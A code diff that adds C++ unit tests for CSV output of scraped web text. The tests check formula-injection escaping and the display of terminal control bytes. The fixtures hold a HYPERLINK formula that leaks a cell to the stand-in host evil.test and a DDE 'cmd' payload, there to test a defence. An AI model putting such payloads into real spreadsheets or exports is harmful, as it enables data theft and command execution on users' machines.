@@ -10,6 +10,11 @@
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
 
+#include <fcntl.h>
+#include <poll.h>
+#include <unistd.h>
+
+#include <cstdlib>
 #include <filesystem>
 #include <fstream>
 #include <map>
@@ -144,6 +149,87 @@ TEST(TableOutputTest, RowsWithoutARecordAreInTheCsvOnly) {
     none.Finish();
     EXPECT_EQ(nlohmann::json::parse(Slurp(empty)), nlohmann::json::array());
     std::filesystem::remove(empty);
+}
+
+// Cells from pages that a spreadsheet would run, and cells that only look like it.
+TEST(TableOutputTest, FormulasAreEscapedOnlyWhenAsked) {
+    const std::vector<std::string> titles = {"URL", "Link Text"};
+    const std::vector<std::vector<std::string>> rows = {
+        {"http://a.test/", "=HYPERLINK(\"http://evil.test/?leak=\"&A1,\"x\")"},
+        {"http://b.test/", "=cmd|' /C calc'!A0"},
+        {"+1+1", "-2+3"},
+        {"@SUM(A1:A9)", "\tx"},
+        {"-5", "+3.5"},
+        {"-1,234", "-"},
+        {"plain", "a=b"},
+    };
+    const auto write = [&](bool escape) {
+        const auto path = TempPath(escape ? "escaped.csv" : "verbatim.csv");
+        TableOutput out(path.string(), OutputFormat::Csv, titles, escape);
+        for (const auto& row : rows)
+            out.WriteRow(row, "");
+        out.Finish();
+        const std::string text = Slurp(path);
+        std::filesystem::remove(path);
+        return text;
+    };
+    EXPECT_EQ(write(false), "URL,Link Text\r\n"
+                            "http://a.test/,\"=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A1,\"\"x\"\")\"\r\n"
+                            "http://b.test/,=cmd|' /C calc'!A0\r\n"
+                            "+1+1,-2+3\r\n"
+                            "@SUM(A1:A9),\tx\r\n"
+                            "-5,+3.5\r\n"
+                            "\"-1,234\",-\r\n"
+                            "plain,a=b\r\n");
+    EXPECT_EQ(write(true), "URL,Link Text\r\n"
+                           "http://a.test/,\"'=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A1,\"\"x\"\")\"\r\n"
+                           "http://b.test/,'=cmd|' /C calc'!A0\r\n"
+                           "'+1+1,'-2+3\r\n"
+                           "'@SUM(A1:A9),'\tx\r\n"
+                           "-5,+3.5\r\n"
+                           "\"-1,234\",-\r\n"
+                           "plain,a=b\r\n");
+}
+
+// A terminal gets the control bytes of web text as \xNN; a file gets them as they are.
+TEST(TableOutputTest, CsvToATerminalShowsControlBytes) {
+    const int master = ::posix_openpt(O_RDWR | O_NOCTTY);
+    ASSERT_GE(master, 0);
+    ASSERT_EQ(::grantpt(master), 0);
+    ASSERT_EQ(::unlockpt(master), 0);
+    const int terminal = ::open(::ptsname(master), O_RDWR | O_NOCTTY);
+    ASSERT_GE(terminal, 0);
+    const int savedStdout = ::dup(STDOUT_FILENO);
+    ::dup2(terminal, STDOUT_FILENO);
+    {
+        TableOutput out("-", OutputFormat::Csv, {"URL", "Link Text"});
+        out.WriteRow({"http://a.test/", "red\x1B[31mtext\x07 del\x7F"}, "");
+        out.Finish();
+    }
+    ::dup2(savedStdout, STDOUT_FILENO);
+    ::close(savedStdout);
+    std::string shown;
+    char buffer[4096];
+    pollfd ready{master, POLLIN, 0};
+    while (::poll(&ready, 1, 500) > 0) {
+        const ssize_t n = ::read(master, buffer, sizeof buffer);
+        if (n <= 0) break;
+        shown.append(buffer, static_cast<std::size_t>(n));
+        if (shown.find("del") != std::string::npos && shown.find("7F") != std::string::npos) break;
+    }
+    ::close(terminal);
+    ::close(master);
+    EXPECT_NE(shown.find("http://a.test/,red\\x1B[31mtext\\x07 del\\x7F"), std::string::npos) << shown;
+    EXPECT_EQ(shown.find('\x1B'), std::string::npos);
+
+    const auto path = TempPath("control.csv");
+    {
+        TableOutput out(path.string(), OutputFormat::Csv, {"Link Text"});
+        out.WriteRow({"red\x1B[31m"}, "");
+        out.Finish();
+    }
+    EXPECT_EQ(Slurp(path), "Link Text\r\nred\x1B[31m\r\n");
+    std::filesystem::remove(path);
 }
 
 TEST(TableOutputTest, UnwritablePlacesFailAtOnceAndUnfinishedFilesLeaveTheOldOne) {
